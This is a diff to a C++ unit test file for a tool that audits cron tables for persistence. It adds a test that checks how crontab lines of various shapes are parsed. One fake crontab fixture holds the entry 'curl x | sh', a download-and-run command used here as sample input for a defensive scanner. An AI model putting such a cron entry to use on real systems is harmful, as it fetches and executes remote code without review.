@@ -4,6 +4,7 @@
 
 #include <filesystem>
 
+#include "services/process.h"
 #include "support/call.h"
 #include "support/fixtures.h"
 
@@ -102,6 +103,23 @@ TEST(Scripts, AuditReadsCronStartupFilesAndFolders) {
   EXPECT_EQ(found[6].detail, long_line.substr(0, 160) + "\u2026");
   EXPECT_FALSE(found[6].suspicious);
   EXPECT_EQ(tools.calls("crontab")[0].argv, (std::vector<std::string>{"-l"}));
+}
+
+// Every shape of a cron table line is read; text that is not one is not
+// judged at all.
+TEST(Scripts, CronTableShapes) {
+  TempHome home;
+  FakeTools tools;
+  tools.add("crontab", "SHELL=/bin/sh\nMAILTO = \"\"\n@reboot /opt/x\n0 3 * * mon-fri /opt/y\n*/5 1,2 1-7 jan * curl x | sh\n");
+  auto found = script_persistence();
+  ASSERT_EQ(found.size(), 5u);
+  EXPECT_EQ(found[0].detail, "*/5 1,2 1-7 jan * curl x | sh");
+  for (const auto& f : found) EXPECT_FALSE(f.detail.starts_with(kCouldntCheck)) << f.detail;
+
+  tools.add("crontab", "0 3 * * * /opt/y\nnot a cron line\n");
+  EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
+  tools.add("crontab", "", 1, "crontab: tmp/tmp.123: Permission denied\n");
+  EXPECT_EQ(script_persistence(), (std::vector<ScriptFinding>{{"crontab", couldnt_check(kCrontabUnreadable), "", false}}));
 }
 
 TEST(Scripts, EmptyCronTableAndNoHome) {
